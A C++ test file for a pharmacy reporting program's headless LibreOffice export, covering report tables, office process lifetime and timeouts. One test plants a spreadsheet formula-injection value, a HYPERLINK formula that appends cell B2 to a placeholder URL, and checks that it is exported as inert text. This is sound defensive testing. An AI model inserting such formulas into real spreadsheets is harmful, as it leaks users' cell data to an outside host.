#include <sys/types.h>
#include <unistd.h>

#include <QCoreApplication>
#include <QDeadlineTimer>
#include <QDir>
#include <QJsonArray>
#include <QJsonObject>
#include <QProcess>
#include <QThread>
#include <com/sun/star/text/XText.hpp>
#include <csignal>

#include "framework/export/libreoffice/OfficePipe.h"
#include "framework/export/libreoffice/UnoText.h"
#include "tests/libreoffice/OfficeTest.h"
#include "tests/support/PharmacyFixture.h"
#include "tests/support/PythonScripts.h"
#include "tests/support/TestEnvironment.h"

using namespace Qt::StringLiterals;

namespace {

// The program run without windows, exporting its complete report through the test office.
class HeadlessOffice : public test::OfficeTest {
protected:
    void SetUp() override {
        OfficeTest::SetUp();
        if (IsSkipped())
            return;
        QStringList list{u"$ANYO=2025"_s,
                         u"$TITCOL=COD;FEC;DECLAR;NUMDEF;NOMBRE;LABORATORIO;CODNAL;FORFAR;AFORFAR;"
                         "DISPOSITIVO;CONTENIDO;MATERIAL;DOSIS;UNIDAD;ATC"_s};
        for (int i = 0; i < Products; ++i) {
            const QString code = u"0%1"_s.arg(60000 + i);
            // One name reads as a number in scientific notation.
            const QString name = i == 1 ? u"1E5"_s : u"PRODUCTO %1"_s.arg(i + 1);
            list << u"%1;2025;S;%1 ESP;%3;Laboratorios Norte;%2;Susp;SUS;Vial;100 ml;"
                    "Vidrio;250;mg;QJ01CA04"_s.arg(i + 1)
                        .arg(code, name);
            pharmacy.addArticle(code, u"PRODUCTO %1"_s.arg(i + 1));
            pharmacy.addSale(code, QDateTime(QDate(2025, 6, 1), QTime(10, 0)), 10 + i);
        }
        listFile = pharmacy.writeListFile(u"lista.csv"_s, list);
    }
    void TearDown() override {
        for (auto& document : documents)
            test::CloseDocument(document);
    }

    QString output(const QString& name) const { return QDir(pharmacy.folder()).filePath(name); }

    static constexpr int Products = 12;
    test::PharmacyFixture pharmacy;
    QString listFile;
    std::vector<css::uno::Reference<css::lang::XComponent>> documents;
};

}  // namespace

TEST_F(HeadlessOffice, TheCompleteReportGoesToAWriterTableAndACalcSheet) {
    QProcess program;
    program.start(QString::fromUtf8(QUORVIAL_BINARY),
                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"completo"_s,
                   u"--suma"_s, u"Salidas"_s, u"--formato-tabla"_s, u"Default"_s, u"--odt"_s,
                   output(u"d.odt"_s), u"--ods"_s, output(u"d.ods"_s)});
    ASSERT_TRUE(program.waitForFinished(120000));
    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();

    documents.push_back(test::LoadDocument(output(u"d.odt"_s)));
    const auto table = test::FirstTable(documents.back());
    // The headings, a row per product and the total.
    ASSERT_EQ(test::RowCount(table), 1 + Products + 1);
    EXPECT_EQ(test::CellText(table, 0, test::RowCount(table) - 1), u"Total..."_s);

    documents.push_back(test::LoadDocument(output(u"d.ods"_s)));
    const auto& sheet = documents.back();
    const auto text = [&sheet](int column, int row) {
        const css::uno::Reference<css::text::XText> cell(test::SheetCell(sheet, column, row),
                                                         css::uno::UNO_QUERY_THROW);
        return fw::office::FromUno(cell->getString());
    };
    EXPECT_FALSE(text(0, 0).isEmpty());
    EXPECT_FALSE(text(0, Products).isEmpty());
    // No total row in a sheet.
    EXPECT_TRUE(text(0, Products + 1).isEmpty());
}

// Headings a stored layout gives and names that look like formulas or numbers arrive in the
// sheet as the texts they are: content.xml holds no formula and no number for them.
TEST_F(HeadlessOffice, HeadingsAndNamesAreTextsInTheSheet) {
    const QString python = test::PythonWith(u"zipfile"_s);
    ASSERT_FALSE(python.isEmpty());
    QProcess program;
    program.start(QString::fromUtf8(QUORVIAL_BINARY),
                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                   u"--guardar-layout"_s, u"Hoja"_s});
    ASSERT_TRUE(program.waitForFinished(120000));
    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();
    pharmacy.exec(
        u"update DETCONFIGURACION set Title = '=HYPERLINK(\"http://x.invalid/?\"&B2;\"clic\")' "
        "where IdContador = 1"_s);
    pharmacy.exec(u"update DETCONFIGURACION set Title = '=1+1' where IdContador = 2"_s);

    program.start(QString::fromUtf8(QUORVIAL_BINARY),
                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                   u"--layout"_s, u"Hoja"_s, u"--ods"_s, output(u"h.ods"_s)});
    ASSERT_TRUE(program.waitForFinished(120000));
    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();

    // Each cell of the first rows: its value type, its formula if any, and its text.
    const QJsonArray rows = test::RunPython(python, R"(
import json, sys, zipfile
import xml.etree.ElementTree as tree
ns = {'table': 'urn:oasis:names:tc:opendocument:xmlns:table:1.0',
      'office': 'urn:oasis:names:tc:opendocument:xmlns:office:1.0',
      'text': 'urn:oasis:names:tc:opendocument:xmlns:text:1.0'}
content = tree.fromstring(zipfile.ZipFile(sys.argv[1]).read('content.xml'))
rows = []
for row in content.iter('{%s}table-row' % ns['table']):
    cells = []
    for cell in row.findall('table:table-cell', ns):
        cells.append([cell.get('{%s}value-type' % ns['office']) or '',
                      cell.get('{%s}formula' % ns['table']) or '',
                      ''.join(cell.itertext())])
    rows.append(cells)
print(json.dumps(rows[:4]))
)",
                                            {output(u"h.ods"_s)})
                                .array();
    ASSERT_GE(rows.size(), 3);
    const auto cell = [&rows](int row, int column) {
        return rows[row].toArray()[column].toArray();
    };
    EXPECT_EQ(cell(0, 0)[2].toString(), u"=HYPERLINK(\"http://x.invalid/?\"&B2;\"clic\")"_s);
    EXPECT_EQ(cell(0, 1)[2].toString(), u"=1+1"_s);
    for (int column = 0; column < 2; ++column) {
        EXPECT_EQ(cell(0, column)[0].toString(), u"string"_s);
        EXPECT_TRUE(cell(0, column)[1].toString().isEmpty());
    }
    // The name that reads as 100000 is among the first rows, as the text it is.
    int named = 0;
    for (int row = 1; row < rows.size(); ++row) {
        if (cell(row, 0)[2].toString() != u"1E5"_s)
            continue;
        ++named;
        EXPECT_EQ(cell(row, 0)[0].toString(), u"string"_s);
    }
    EXPECT_EQ(named, 1);
}

namespace {

// The process of the run's office, found through its pipe; 0 when none answers there.
pid_t runOffice() {
    int fd = -1;
    pid_t office = 0;
    if (fw::office::OfficePipe::Connect(fw::office::LibreOfficeConnection::PipeName(), fd,
                                        office) != fw::office::OfficePipe::State::Connected)
        return 0;
    ::close(fd);
    return office;
}

// Stops the run's office while it lives, and lets it go on afterwards.
class StoppedOffice {
public:
    explicit StoppedOffice(pid_t office) : m_office(office) { ::kill(m_office, SIGSTOP); }
    ~StoppedOffice() { ::kill(m_office, SIGCONT); }
    StoppedOffice(const StoppedOffice&) = delete;
    StoppedOffice& operator=(const StoppedOffice&) = delete;

private:
    pid_t m_office;
};

bool officeProcessWith(const QByteArray& argument) {
    const QStringList entries = QDir(u"/proc"_s).entryList(QDir::Dirs);
    for (const QString& entry : entries) {
        QFile cmdline(u"/proc/%1/cmdline"_s.arg(entry));
        if (cmdline.open(QIODevice::ReadOnly) && cmdline.readAll().contains(argument)) {
            QFile stat(u"/proc/%1/stat"_s.arg(entry));
            if (stat.open(QIODevice::ReadOnly) && !stat.readAll().contains(") Z "))
                return true;
        }
    }
    return false;
}

}  // namespace

// The office the run found running stays after it, as it was.
TEST_F(HeadlessOffice, AnOfficeThatWasRunningStaysAfterTheRun) {
    const pid_t office = runOffice();
    ASSERT_NE(office, 0);
    QProcess program;
    program.start(QString::fromUtf8(QUORVIAL_BINARY),
                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                   u"--ods"_s, output(u"d.ods"_s)});
    ASSERT_TRUE(program.waitForFinished(120000));
    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();
    EXPECT_EQ(runOffice(), office);
}

// An office that stopped answering: the run waits the limit, says so and writes nothing; a
// signal during the wait ends the run at once with the signal's status, and nothing is written
// when the office goes on.
TEST_F(HeadlessOffice, AStoppedOfficeIsWaitedForALimitedTimeAndASignalEndsTheWait) {
    const pid_t office = runOffice();
    ASSERT_NE(office, 0);
    const QString ods = output(u"d.ods"_s);
    {
        const StoppedOffice stopped(office);
        QProcess program;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(u"QUORVIAL_LIBREOFFICE_TIMEOUT"_s, u"3"_s);
        program.setProcessEnvironment(environment);
        program.start(QString::fromUtf8(QUORVIAL_BINARY),
                      {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                       u"--ods"_s, ods});
        ASSERT_TRUE(program.waitForFinished(120000));
        EXPECT_EQ(program.exitCode(), 3);
        EXPECT_TRUE(QString::fromUtf8(program.readAllStandardError())
                        .contains(u"LibreOffice no ha respondido en 3 segundos"_s));

        QProcess signalled;
        signalled.start(QString::fromUtf8(QUORVIAL_BINARY),
                        {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                         u"--ods"_s, ods});
        // Long enough to be waiting for the office, well short of the limit.
        QThread::msleep(4000);
        ::kill(pid_t(signalled.processId()), SIGTERM);
        ASSERT_TRUE(signalled.waitForFinished(60000));
        EXPECT_EQ(signalled.exitCode(), 128 + SIGTERM)
            << signalled.readAllStandardError().toStdString();
    }
    QThread::msleep(2000);
    EXPECT_FALSE(QFile::exists(ods));
    EXPECT_TRUE(
        QDir(pharmacy.folder()).entryList({u".d.ods*"_s}, QDir::Files | QDir::Hidden).isEmpty());
}

// A run that had to start an office for its documents ends it afterwards.
TEST_F(HeadlessOffice, AnOfficeTheRunStartedEndsWithIt) {
    const QString profile = test::TestEnvironment::instance().makeFolder(u"perfil-propio"_s);
    QProcess program;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(u"QUORVIAL_LIBREOFFICE_PIPE"_s,
                       u"quorvial_tests_propio_%1"_s.arg(QCoreApplication::applicationPid()));
    environment.insert(u"QUORVIAL_LIBREOFFICE_PROFILE"_s, profile);
    program.setProcessEnvironment(environment);
    program.start(QString::fromUtf8(QUORVIAL_BINARY),
                  {u"--headless"_s, u"--list"_s, listFile, u"--informe"_s, u"abreviado"_s,
                   u"--ods"_s, output(u"d.ods"_s)});
    ASSERT_TRUE(program.waitForFinished(180000));
    ASSERT_EQ(program.exitCode(), 0) << program.readAllStandardError().toStdString();
    EXPECT_TRUE(QFile(output(u"d.ods"_s)).size() > 0);
    // The office's launcher notices a moment later that the office has gone.
    const QDeadlineTimer deadline(10000);
    while (officeProcessWith(QFile::encodeName(profile)) && !deadline.hasExpired())
        QThread::msleep(100);
    EXPECT_FALSE(officeProcessWith(QFile::encodeName(profile)));
}
